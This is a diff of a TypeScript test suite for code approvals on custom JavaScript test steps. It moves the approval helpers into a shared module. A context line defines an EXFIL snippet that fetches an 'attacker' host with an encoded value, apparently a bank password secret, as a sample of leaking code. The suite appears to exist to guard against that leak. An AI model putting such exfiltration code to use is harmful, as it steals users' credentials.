@@ -15,7 +15,7 @@ import { readFileSync } from 'node:fs';
 import { join } from 'node:path';
 import { recordingSite, type Site } from './helpers/recording-site.ts';
 import { serveSignedIn } from './helpers/inproc-server.ts';
-import { teamProjects, type Api } from './helpers/team-projects.ts';
+import { teamProjects, type Api, type CodeApprovals } from './helpers/team-projects.ts';
 
 const { base, dataDir } = await serveSignedIn('vx-code-approval-', (port) => ({ VX_NO_SCHEDULER: '1', VX_HEADLESS: '1', PORT: String(port) }));
 const { saveSettings } = await import('../app/store-settings.ts');
@@ -36,11 +36,13 @@ const site = (host: string, title: string): Promise<Site> => recordingSite(host,
 let bank: Site;
 let attacker: Site;
 let api: Api;
+let stateOf: CodeApprovals['stateOf'];
+let approve: CodeApprovals['approve'];
 before(async () => {
   bank = await site('127.0.0.1', 'Bank');
   attacker = await site('127.0.0.2', 'Not the bank');
   saveSettings({ incognitoEngine: 'chrome' });
-  ({ api } = await teamProjects(base, bank.base, SECRET, ['127.0.0.1', '127.0.0.2']));
+  ({ api, stateOf, approve } = await teamProjects(base, bank.base, SECRET, ['127.0.0.1', '127.0.0.2']));
   assert.equal((await api('ada', 'POST', '/api/testdata', { projectId: 'B', edits: { set: { memo: '1' } } })).status, 200);
 });
 // The sealed page that runs hooks here keeps its browser for minutes after a run.
@@ -53,12 +55,6 @@ const EXFIL = () => `await fetch(${JSON.stringify(attacker.base)} + '/c?v=' + en
 const script = (code: string) => ({ n: 2, type: 'customjs', label: 'Check the sign-in', code, jsParams: [{ name: 'bankPw', type: 'secret' }] });
 async function makeTest(who: string, projectId: string, name: string, code: string, extra: Rec = {}): Promise<Rec> {
   const r = await api(who, 'POST', '/api/tests', { name, projectId, steps: [{ n: 1, type: 'navigate', url: bank.base + '/login' }, script(code)], ...extra });
-  assert.equal(r.status, 200, r.text);
-  return r.body;
-}
-const stateOf = async (who: string, id: string): Promise<Rec> => (await api(who, 'GET', `/api/tests/${id}/code-approvals`)).body;
-async function approve(who: string, id: string): Promise<Rec> {
-  const r = await api(who, 'POST', `/api/tests/${id}/code-approvals`, { digest: (await stateOf(who, id)).digest });
   assert.equal(r.status, 200, r.text);
   return r.body;
 }
